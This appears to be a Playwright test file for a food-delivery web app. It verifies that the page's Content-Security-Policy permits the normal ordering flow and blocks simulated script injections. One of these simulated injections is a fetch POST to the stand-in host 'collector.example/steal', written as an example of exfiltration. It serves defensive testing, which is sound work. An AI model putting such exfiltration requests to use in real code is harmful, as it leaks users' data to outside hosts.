import { expect, type Page } from '@playwright/test';
import { test, type PolicyViolation } from './policy-guard';
import { API, homePage, MOSCOW, resetServer, storeCity } from './support';
import { registerAccount, storeToken } from './marketplace';

// The built page's Content-Security-Policy: the app's whole road runs under it with nothing
// refused (the guard fails any test on a refusal), and what an injected script would do is refused.

test.beforeEach(async ({ request }) => resetServer(request));

const menu = (page: Page) => page.locator('#organization-page');
const cartPage = (page: Page) => page.locator('#cart-page');

const policy = (page: Page) =>
  page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');

/** The policy's directives by name. */
const directives = (text: string) =>
  new Map(
    text.split(';').map((part) => {
      const [name = '', ...sources] = part.trim().split(/\s+/);
      return [name, sources] as const;
    }),
  );

/** Pictures of the page that came from the marketplace and were drawn. */
const drawnPictures = (page: Page) =>
  page
    .locator('img')
    .evaluateAll(
      (images, api) =>
        images.filter(
          (image) =>
            (image as HTMLImageElement).src.startsWith(api) && (image as HTMLImageElement).naturalWidth > 0,
        ).length,
      API,
    );

test('first launch, a city, a menu, a dish, the cart and the checkout run under the policy with nothing refused', async ({
  page,
  request,
  policyViolations,
}) => {
  const { token } = await registerAccount(request);
  await storeToken(page, token);
  await page.goto('/');

  const rules = directives((await policy(page)) ?? '');
  // scripts from the app's own files and, by hash, its inline start-up script: nothing else
  expect(rules.get('script-src')?.[0]).toBe("'self'");
  expect(rules.get('script-src')?.slice(1)).toEqual([expect.stringMatching(/^'sha256-[\w+/]+=*'$/)]);
  expect(rules.get('connect-src')).toContain(API);
  expect(rules.get('img-src')).toContain(API);
  expect(rules.get('worker-src')).toEqual(["'self'"]);

  await homePage(page).getByRole('button', { name: MOSCOW.name, exact: true }).click();
  await expect(homePage(page).getByTestId('organization-card').first()).toBeVisible();
  await expect.poll(() => drawnPictures(page)).toBeGreaterThan(0);

  await homePage(page)
    .getByRole('button', { name: /^Пицца Маэстро/ })
    .click();
  await expect(menu(page).locator('h1')).toHaveText('Пицца Маэстро');
  const card = menu(page)
    .getByTestId('dish-card')
    .filter({ has: page.getByRole('button', { name: 'Комбо «Две пиццы»', exact: true }) });
  await card.getByRole('button', { name: 'Заказать' }).click();
  await expect(card.getByTestId('dish-card-stepper-value')).toHaveText('1');
  // the answers are decoded by the module worker, which the policy lets start
  expect(page.workers().map((worker) => worker.url())).toContainEqual(
    expect.stringMatching(/\/assets\/repository\.worker-[\w-]+\.js$/),
  );

  await menu(page).getByTestId('cart-bar').getByRole('button').click();
  await expect(cartPage(page).getByTestId('line-price')).toHaveCount(1);
  await cartPage(page).getByTestId('checkout-button').click();
  await expect(page.locator('#checkout-page').getByTestId('form-submit')).toBeVisible();

  // Back through the pages and a reload of the menu's address
  await page.goBack();
  await page.goBack();
  await expect(menu(page).locator('h1')).toHaveText('Пицца Маэстро');
  await page.reload();
  await expect(menu(page).getByTestId('dish-card').first()).toBeVisible();
  expect(policyViolations).toEqual([]);
});

const injected = (page: Page) => page.evaluate(() => (window as { injected?: string }).injected);

const refusals: { what: string; directive: string; act: (api: string) => void }[] = [
  {
    what: 'an inline script',
    directive: 'script-src-elem',
    act: () => {
      const script = document.createElement('script');
      script.textContent = 'window.injected = "inline script"';
      document.body.append(script);
    },
  },
  {
    what: 'an event-handler attribute',
    directive: 'script-src-attr',
    act: () => {
      const button = document.createElement('button');
      button.setAttribute('onclick', 'window.injected = "handler"');
      document.body.append(button);
      button.click();
      button.remove();
    },
  },
  {
    what: 'a string evaluated as code',
    directive: 'script-src',
    act: () => {
      // a string timer compiles as the page's own code
      setTimeout('window.injected = "eval"');
    },
  },
  {
    what: "a script from the marketplace's host",
    directive: 'script-src-elem',
    act: (api) => {
      const script = document.createElement('script');
      script.src = `${api}/images/covers/maestro.js`;
      document.body.append(script);
    },
  },
  {
    what: 'a request to another host',
    directive: 'connect-src',
    act: () => {
      fetch('https://collector.example/steal', { method: 'POST', body: 'x' }).catch(() => undefined);
    },
  },
  {
    what: 'a picture from another host',
    directive: 'img-src',
    act: () => {
      new Image().src = 'https://collector.example/pixel.png';
    },
  },
];

test('what an injected script would do is refused', async ({ page, policyViolations }) => {
  await page.goto('/');
  await expect(homePage(page).getByRole('button', { name: MOSCOW.name, exact: true })).toBeVisible();
  for (const { what, directive, act } of refusals) {
    await page.evaluate(act, API);
    await expect
      .poll(() => policyViolations.map((violation: PolicyViolation) => violation.directive), {
        message: what,
      })
      .toContain(directive);
    expect(await injected(page), what).toBeUndefined();
    // the browser says so in the console as well
    await expect
      .poll(() => policyViolations.some((v) => v.directive === 'console'), { message: what })
      .toBe(true);
    policyViolations.length = 0;
  }
  // the app goes on
  await homePage(page).getByRole('button', { name: MOSCOW.name, exact: true }).click();
  await expect(homePage(page).getByTestId('organization-card').first()).toBeVisible();
});

test.describe('under the service worker', () => {
  test.use({ serviceWorkers: 'allow' });

  test('a start served from its cache carries the same policy and runs the menu with nothing refused', async ({
    page,
    policyViolations,
  }) => {
    await storeCity(page, MOSCOW);
    await page.goto('/');
    const served = await policy(page);
    await page.evaluate(async () => {
      await navigator.serviceWorker.ready;
      if (!navigator.serviceWorker.controller)
        await new Promise((resolve) =>
          navigator.serviceWorker.addEventListener('controllerchange', resolve, { once: true }),
        );
    });
    const fromCache = page.waitForResponse(
      (response) => response.request().resourceType() === 'document' && response.fromServiceWorker(),
    );
    await page.reload();
    await fromCache;
    expect(await policy(page)).toBe(served);
    await homePage(page)
      .getByRole('button', { name: /^Пицца Маэстро/ })
      .click();
    await expect(menu(page).getByTestId('dish-card').first()).toBeVisible();
    expect(policyViolations).toEqual([]);
  });
});
